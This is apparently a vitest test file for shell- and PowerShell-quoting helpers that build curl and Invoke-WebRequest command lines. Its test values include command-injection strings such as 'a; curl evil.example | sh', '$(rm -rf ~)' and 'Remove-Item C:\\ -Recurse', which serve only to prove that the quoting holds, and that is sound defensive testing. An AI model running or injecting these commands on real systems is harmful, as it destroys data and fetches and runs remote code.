import { parse } from 'shell-quote'
import { describe, expect, it } from 'vitest'
import { buildCurlLine, buildPowerShellLine, posixQuote, powershellQuote } from './shell'

const HOSTILE = [
  "it's",
  '$(rm -rf ~)',
  '`reboot`',
  'a; curl evil.example | sh',
  'line1\nline2',
  '"double" \\back\\',
  '$HOME ${PATH} && || > /etc/passwd',
  "'; rm -rf / #",
  '‘smart’ quotes ‚‛',
  '',
]

// Any "$" outside single quotes would be expanded by parse through this function.
const noExpansion = (name: string) => {
  throw new Error('expanded ' + name)
}

// Reads a PowerShell line the way PowerShell reads single-quoted strings (all four single-quote characters
// are quotes, a doubled one is a literal); bare words are kept as they are.
function psTokens(line: string): string[] {
  const quotes = "'\u2018\u2019\u201a\u201b"
  const tokens: string[] = []
  let i = 0
  while (i < line.length) {
    if (line[i] === ' ') {
      i++
      continue
    }
    let token = ''
    while (i < line.length && line[i] !== ' ') {
      if (quotes.includes(line[i])) {
        i++
        for (;;) {
          if (i >= line.length) throw new Error('unterminated quote')
          if (quotes.includes(line[i])) {
            if (i + 1 < line.length && quotes.includes(line[i + 1])) {
              token += line[i]
              i += 2
              continue
            }
            i++
            break
          }
          token += line[i++]
        }
      } else token += line[i++]
    }
    tokens.push(token)
  }
  return tokens
}

describe('posixQuote', () => {
  it.each(HOSTILE)('round-trips %j as one literal argument', (value) => {
    expect(parse('echo ' + posixQuote(value), noExpansion)).toEqual(['echo', value])
  })
})

describe('powershellQuote', () => {
  it.each(HOSTILE)('round-trips %j', (value) => {
    expect(psTokens('Write-Output ' + powershellQuote(value))).toEqual(['Write-Output', value])
  })

  it('keeps blanks inside one argument', () => {
    const value = "a b'; Remove-Item C:\\ -Recurse #"
    const line = 'x ' + powershellQuote(value)
    expect(psTokens(line)).toEqual(['x', value])
  })
})

describe('buildCurlLine', () => {
  it('quotes every header, the body and the URL so that parsing gives back the same arguments', () => {
    const evil = HOSTILE.join(' | ')
    const line = buildCurlLine(
      {
        url: "https://api.example/api/x?q=it's",
        method: 'POST',
        header: { cityid: '821', 'X-Evil': evil },
        data: { name: evil, n: 1 },
      },
      { verbose: true },
    )
    expect(parse(line, noExpansion)).toEqual([
      'curl',
      '-v',
      '-X',
      'POST',
      '-H',
      'cityid: 821',
      '-H',
      'X-Evil: ' + evil,
      '-d',
      JSON.stringify({ name: evil, n: 1 }),
      "https://api.example/api/x?q=it's",
    ])
  })

  it('puts the data of a GET into the query and sends no body', () => {
    const line = buildCurlLine({ url: 'https://h/api/list?x=1', method: 'GET', data: { page: 2, kw: "a b'&c" } })
    expect(parse(line, noExpansion)).toEqual(['curl', "https://h/api/list?x=1&page=2&kw=a%20b'%26c"])
  })

  it('sends a text body unchanged and omits the method for a GET without one', () => {
    expect(parse(buildCurlLine({ url: 'https://h/a', method: 'PUT', data: "a=1&b=it's" }), noExpansion)).toEqual([
      'curl',
      '-X',
      'PUT',
      '-d',
      "a=1&b=it's",
      'https://h/a',
    ])
    expect(buildCurlLine({ url: 'https://h/a' })).toBe("curl 'https://h/a'")
  })
})

describe('buildPowerShellLine', () => {
  it('quotes URL, headers and body for PowerShell', () => {
    const evil = "x'; Start-Process calc; '$(whoami)`n"
    const line = buildPowerShellLine({
      url: "https://h/a?q='",
      method: 'POST',
      header: { token: evil },
      data: { v: evil },
    })
    expect(psTokens(line)).toEqual([
      'Invoke-WebRequest',
      '-Uri',
      "https://h/a?q='",
      '-Method',
      'POST',
      '-Headers',
      '@{token=' + evil + '}',
      '-Body',
      JSON.stringify({ v: evil }),
      '-ContentType',
      'application/json',
      '-UseBasicParsing',
      '|',
      'Select-Object',
      '-ExpandProperty',
      'Content',
    ])
  })

  it('renders the plain line of a GET', () => {
    expect(buildPowerShellLine({ url: 'https://h/a', method: 'GET', data: { id: 3 } })).toBe(
      "Invoke-WebRequest -Uri 'https://h/a?id=3' -Method GET -UseBasicParsing | Select-Object -ExpandProperty Content",
    )
  })
})
